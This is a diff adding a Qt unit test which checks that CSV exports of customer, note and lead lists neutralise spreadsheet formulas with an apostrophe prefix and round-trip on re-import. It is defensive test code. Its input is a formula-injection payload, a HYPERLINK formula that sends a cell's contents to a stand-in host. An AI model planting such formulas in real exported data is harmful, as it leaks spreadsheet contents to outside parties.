@@ -8,6 +8,7 @@
 #include "kit/GridExport.h"
 #include "kit/Prompt.h"
 #include "kit/WindowRegistry.h"
+#include "leads/FormLeads.h"
 #include "notes/FormNotes.h"
 #include "safety/Backups.h"
 
@@ -44,6 +45,8 @@ private slots:
     void exportThroughTheDialog();
     void exportOfTheListShown();
     void exportOfTheNotesShownWithCustomerNames();
+    void listExportsGuardFormulas_data();
+    void listExportsGuardFormulas();
 
 private:
     QString writeFile(const QString& name, const QByteArray& bytes) const;
@@ -270,6 +273,41 @@ void TestImportDialog::exportOfTheNotesShownWithCustomerNames() {
         expected << (name == QLatin1String("Call back") ? QStringLiteral("Call back|Ann|Lee")
                                                         : name + QStringLiteral("||"));
     QCOMPARE(lines, expected);
+}
+
+void TestImportDialog::listExportsGuardFormulas_data() {
+    QTest::addColumn<int>("kind");
+    QTest::newRow("customers") << int(RecordKind::Customer);
+    QTest::newRow("notes") << int(RecordKind::Note);
+    QTest::newRow("leads") << int(RecordKind::Lead);
+}
+
+void TestImportDialog::listExportsGuardFormulas() {
+    QFETCH(int, kind);
+    const QString formula = QStringLiteral("=HYPERLINK(\"http://x/?\"&B2,\"click\")");
+    RecordList* list = nullptr;
+    if (kind == int(RecordKind::Customer)) {
+        m_env->addCustomer(formula, QStringLiteral("Lee"));
+        list = WindowRegistry::instance().show<FormCustomers>();
+    } else if (kind == int(RecordKind::Note)) {
+        m_env->addNote(0, formula);
+        list = WindowRegistry::instance().show<FormNotes>();
+    } else {
+        m_env->addLead(formula);
+        list = WindowRegistry::instance().show<FormLeads>();
+    }
+    QVERIFY(test::waitForFill(list->grid()));
+    const QString path = m_env->scratchFolder() + QStringLiteral("/list.csv");
+    QCOMPARE(GridExport::write(list->grid(), RecordKind(kind), exchange::ExportFormat::Csv, path), qint64(1));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QByteArray bytes = file.readAll();
+    QVERIFY2(bytes.contains("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\""), bytes.constData());
+    QVERIFY(file.seek(0));
+    exchange::CsvReader reader(&file);
+    exchange::SourceRow row;
+    QVERIFY(reader.next(row) && reader.next(row));
+    QVERIFY2(row.values.contains(formula), qPrintable(row.values.join(QLatin1Char('|'))));
 }
 
 QTEST_MAIN(TestImportDialog)
